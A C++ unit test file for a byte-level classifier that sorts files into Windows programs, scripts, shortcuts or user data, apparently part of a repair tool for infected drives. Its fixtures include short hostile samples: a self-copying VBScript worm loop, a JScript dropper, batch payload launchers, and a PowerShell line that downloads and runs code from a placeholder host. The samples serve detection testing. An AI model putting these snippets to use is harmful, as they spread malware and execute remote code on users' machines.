/*
 * Checks the byte-level classifier contentKind, which names what a file is from its first bytes
 * whatever it is called, as well as isExecutableKind and nameSaysDocument. Small helpers build
 * minimal images of a Windows program, a shell link and a UTF-16 text. The main test pairs each
 * image with the kind it must get, including user data that must come out as Other.
 */
#include "repair/ContentKind.h"

#include <QByteArray>

#include <gtest/gtest.h>

namespace vt::repair {
namespace {

// A Windows program's first bytes: the DOS header, e_lfanew at 0x3C, the "PE\0\0" signature.
QByteArray portableExecutable(int peAt = 0x80)
{
    // With the default offset 0x80 this is 152 zero bytes: enough for the 4-byte signature plus
    // the 20 bytes that follow it.
    QByteArray bytes(peAt + 24, '\0');
    bytes.replace(0, 2, "MZ");
    // e_lfanew is written little-endian, low byte first, so an offset of 0x200 becomes the bytes
    // 0x00, 0x02.
    bytes[0x3C] = char(peAt & 0xFF);
    bytes[0x3D] = char(peAt >> 8);
    // The 39-character stub text ends at 0x67, below the smallest offset used here, so it never
    // overwrites the signature.
    bytes.replace(0x40, 39, "This program cannot be run in DOS mode.");
    bytes.replace(peAt, 4, QByteArray("PE\0\0", 4));
    return bytes;
}

// The first 20 bytes are the header size 0x4C as a little-endian 32-bit value, followed by the
// shell link class identifier. The 56 zeros pad the image to 76 bytes, which is 0x4C.
QByteArray shellLink()
{
    QByteArray bytes("\x4C\0\0\0\x01\x14\x02\0\0\0\0\0\xC0\0\0\0\0\0\0\x46", 20);
    bytes.append(QByteArray(56, '\0'));
    return bytes;
}

// Puts the FF FE byte order mark in front of the raw code units. Those are copied in host byte
// order, so they match the mark on a little-endian host.
QByteArray utf16(const QString& text)
{
    QByteArray bytes("\xFF\xFE", 2);
    bytes.append(reinterpret_cast<const char*>(text.utf16()), text.size() * 2);
    return bytes;
}

// The program cases show the fallback rules. MZ with an e_lfanew beyond the data, or "NE" written
// over the first two bytes of the signature, is only a DOS program; so are the two bytes "MZ"
// alone. The letter case shows that one script word among plain prose is not enough to call a file
// a script.
TEST(ContentKind, TellsContentByItsBytes)
{
    struct Case {
        const char* what;
        QByteArray head;
        ContentKind kind;
    };
    const std::vector<Case> cases {
        {"a DLL started by rundll32 under an .ini name", portableExecutable(), ContentKind::WindowsProgram},
        {"a program whose PE header lies far in", portableExecutable(0x200), ContentKind::WindowsProgram},
        {"MZ with a header offset beyond the file", QByteArray("MZ\x90\0\x03\0\0\0", 8), ContentKind::DosProgram},
        {"MZ with a bad PE signature", portableExecutable().replace(0x80, 2, "NE"), ContentKind::DosProgram},
        {"a script encoded for wscript /e:VBScript.Encode",
         QByteArray("#@~^JAEAAA==@#@&9+sPw/W~x,Z.+mYn6(L+1OcJUm.raYbUo ^#~@"), ContentKind::EncodedScript},
        {"the same with a comment line before it", QByteArray("' x\r\n#@~^AAAAAA==^#~@"), ContentKind::EncodedScript},
        {"a VBScript worm that copies itself to every drive",
         QByteArray("on error resume next\r\nset fso = createobject(\"scripting.filesystemobject\")\r\n"
                    "for each drive in fso.drives\r\n  fso.copyfile wscript.scriptfullname, drive.path & \"\\\"\r\n"
                    "next\r\n"),
         ContentKind::VbScript},
        {"a VBScript saved as UTF-16", utf16(QStringLiteral("Dim sh\r\nSet sh = CreateObject(\"WScript.Shell\")\r\n")),
         ContentKind::VbScript},
        {"a JScript dropper",
         QByteArray("var sh = new ActiveXObject(\"WScript.Shell\");\nsh.Run(\"cmd /c x.exe\", 0);\n"),
         ContentKind::JScript},
        {"a command file that opens the hidden folder and starts the payload",
         QByteArray("@echo off\r\nstart \"\" \"%~dp0_\\x.exe\"\r\nexplorer \"%~dp0_\"\r\n"), ContentKind::BatchScript},
        {"a command file without @echo off",
         QByteArray("attrib +h +s %~dp0*.*\r\nif exist %~dp0x.vbs start %~dp0x.vbs\r\n"), ContentKind::BatchScript},
        {"a PowerShell downloader",
         QByteArray("$c = New-Object Net.WebClient\r\nIEX ($c.DownloadString('http://example.invalid/a'))\r\n"),
         ContentKind::PowerShellScript},
        {"an HTML application",
         QByteArray("<html><head><HTA:APPLICATION ID=\"x\" WINDOWSTATE=\"minimize\"></head></html>"),
         ContentKind::HtmlApplication},
        {"a shell link", shellLink(), ContentKind::Shortcut},
        {"an internet shortcut", QByteArray("[InternetShortcut]\r\nURL=file:///E:/RECYCLER/x.exe\r\nIconIndex=3\r\n"),
         ContentKind::InternetShortcut},
        // What users keep: none of it runs.
        {"a JPEG photo", QByteArray("\xFF\xD8\xFF\xE0\0\x10JFIF\0", 11), ContentKind::Other},
        {"a PDF", QByteArray("%PDF-1.7\n%\xE2\xE3\xCF\xD3\n1 0 obj\n"), ContentKind::Other},
        {"a Word document (zip)", QByteArray("PK\x03\x04\x14\0\x06\0", 8), ContentKind::Other},
        {"an old Word document", QByteArray("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1\0\0", 10), ContentKind::Other},
        {"a letter that mentions one script word",
         QByteArray("Dear Ann,\r\nset the table at eight; the dim light is fine.\r\n"), ContentKind::Other},
        {"the two bytes of a DOS header alone", QByteArray("MZ"), ContentKind::DosProgram},
        {"an empty file", QByteArray(), ContentKind::Other},
    };
    // Each case's description is streamed into the failure message.
    for (const Case& c : cases)
        EXPECT_EQ(contentKind(c.head), c.kind) << c.what;
}

// Only Other is data; every other kind listed here counts as executable, and contentKindWords
// supplies the kind's text for the failure message.
TEST(ContentKind, OnlyDataIsNotExecutable)
{
    EXPECT_FALSE(isExecutableKind(ContentKind::Other));
    for (const ContentKind kind :
         {ContentKind::WindowsProgram, ContentKind::DosProgram, ContentKind::EncodedScript, ContentKind::VbScript,
          ContentKind::JScript, ContentKind::BatchScript, ContentKind::PowerShellScript, ContentKind::HtmlApplication,
          ContentKind::Shortcut, ContentKind::InternetShortcut})
        EXPECT_TRUE(isExecutableKind(kind)) << contentKindWords(kind).toStdString();
}

// The extension is matched in any case and a trailing space is tolerated ("cv.pdf "). A name that
// is only an extension, a name with no extension, or desktop.ini does not say document.
TEST(ContentKind, KnowsNamesThatSayDocument)
{
    const std::vector<std::pair<QString, bool>> cases {
        {QStringLiteral("Report.doc"), true}, {QStringLiteral("holiday.JPG"), true},  {QStringLiteral("cv.pdf "), true},
        {QStringLiteral("x.exe"), false},     {QStringLiteral("desktop.ini"), false}, {QStringLiteral(".jpg"), false},
        {QStringLiteral("Photos"), false},
    };
    for (const auto& [name, document] : cases)
        EXPECT_EQ(nameSaysDocument(name), document) << name.toStdString();
}

} // namespace
} // namespace vt::repair
